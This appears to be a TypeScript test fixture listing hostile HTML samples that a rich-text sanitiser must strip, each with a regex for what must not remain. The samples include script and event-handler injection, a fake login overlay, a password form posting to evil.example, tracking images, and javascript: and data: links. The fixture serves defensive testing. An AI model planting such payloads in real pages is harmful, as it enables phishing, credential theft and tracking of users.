// Rich text a writer might send that the shared policy must take out, each with what must not be
// left of it in what is stored: every writer of rich text (lectures, daily talks, notices) is
// checked against the same pieces.
export const HOSTILE_HTML: [what: string, html: string, left: RegExp][] = [
  ['a script', '<p>a</p><script>alert(1)</script>', /<script/i],
  ['an event handler', '<p onclick="steal()">a</p><img src="x" onerror="steal()">', /on(click|error)/i],
  ['a style overlay', '<div style="position:fixed;inset:0;z-index:9999">假的登录框</div>', /position|z-index|inset/i],
  ['a style that loads', '<p style="background:url(https://evil.example/x.png)">a</p>', /url\(|evil/i],
  ['a form', '<form action="https://evil.example/"><input name="pwd"><button>登录</button></form>', /<form|<input|<button|evil/i],
  ['a foreign picture', '<p>a</p><img src="https://evil.example/track.png">', /evil/i],
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /javascript:/i],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">点我</a>', /data:/i],
  ['a dialog', '<dialog open>盖住页面</dialog>', /<dialog/i],
]
